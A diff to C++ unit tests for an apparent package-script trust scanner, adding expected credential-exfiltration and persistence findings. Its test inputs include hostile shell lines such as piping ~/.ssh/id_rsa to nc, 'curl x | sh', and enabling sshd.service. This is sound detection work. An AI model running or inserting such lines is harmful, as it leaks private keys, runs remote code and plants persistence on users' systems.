@@ -52,10 +52,14 @@ TEST(TrustPatterns, WhatHitsAndWhatItCosts) {
         {"https://termbin.com https://TRANSFER.SH", 0, 0, 2},
         {"transferXsh 0x0Xst fileXio", 100, 0, 0},
         // 8 to 11; comments count for nothing
-        {"systemctl enable foo.service", 65, 1, 0},
-        {"systemctl restart x.timer\nsystemctl start y.service", 30, 2, 0},
-        {"# systemctl restart x.timer\nsystemctl start y.service", 65, 1, 0},
-        {"systemctl enable foo.socket", 100, 0, 0},
+        // (units of the package's own: another's is a risk of its own)
+        {"pkgname=foo\nsystemctl enable foo.service", 65, 1, 0},
+        {"pkgname=(x y)\nsystemctl restart x.timer\nsystemctl start y.service", 30, 2, 0},
+        {"pkgname=y\n# systemctl restart x.timer\nsystemctl start y.service", 65, 1, 0},
+        {"pkgname=foo\nsystemctl enable foo.socket", 100, 0, 0},
+        // (that the unit is no file of the package is the persistence
+        // judgement's, tested with it)
+        {"systemctl enable sshd.service", 65, 1, 0},
         {"mkdir -p /var/lib/foo && cp a b", 60, 1, 0},
         {"cp ~/.ssh/id_rsa ~/.mozilla/x", 40, 2, 0},
         {"export GNUPGHOME=x", 70, 1, 0},
@@ -123,7 +127,9 @@ TEST(TrustPatterns, TableOrderThenTextOrder) {
     EXPECT_EQ(a.warnings[1], "eBPF Code erkannt: bcc\\nsystemctl start a.service\\nbcc");
     EXPECT_EQ(a.warnings[2],
               "eBPF Code erkannt: bcc\\nsystemctl start a.service\\nbcc 2\\ncurl x | sh\\n");
-    ASSERT_EQ(a.risks.size(), 1u);
+    // The download, then the start of a unit the package does not bring.
+    ASSERT_EQ(a.risks.size(), 2u);
+    EXPECT_EQ(a.risks[1].kind_id(), trust::RiskKind::PersistenceMechanism);
     EXPECT_EQ(a.category.score, 0u);
 }
 
@@ -188,12 +194,15 @@ TEST(TrustPatterns, OtherBuildFilesAreScoredTogetherWithThePkgbuild) {
                                 "  cat ~/.ssh/id_rsa | nc x 1\n}\n# SKIP\n";
     const trust::ScriptFile others[] = {{"foo.install", install}};
     const ShellAnalysis a = scorer().analyze_shell_script(pkgbuild, others);
-    ASSERT_EQ(a.risks.size(), 2u);
+    ASSERT_EQ(a.risks.size(), 3u);
     EXPECT_TRUE(risk_text(a.risks[0]).starts_with(
         "Verdächtiges npm/bun install (foo.install) (Kontext: ...post_install() {\\n  npm install"))
         << risk_text(a.risks[0]);
     // pacman runs the install file as root: no network there.
     EXPECT_EQ(risk_text(a.risks[1]), "Netzwerkzugriff (nc x) in einer Install-Datei (foo.install:3, post_install())");
+    // The scriptlet reads a key and sends it out in one pipeline.
+    EXPECT_EQ(a.risks[2].kind_id(), trust::RiskKind::CredentialExfiltration);
+    EXPECT_EQ(a.risks[2].text(), "~/.ssh (SSH-Schlüssel) wird gelesen und über nc hochgeladen (foo.install:3, post_install())");
     ASSERT_EQ(a.warnings.size(), 4u);
     // Rule by rule, each over the PKGBUILD and then the other files; the
     // first hit of each command pattern in whichever file has one.
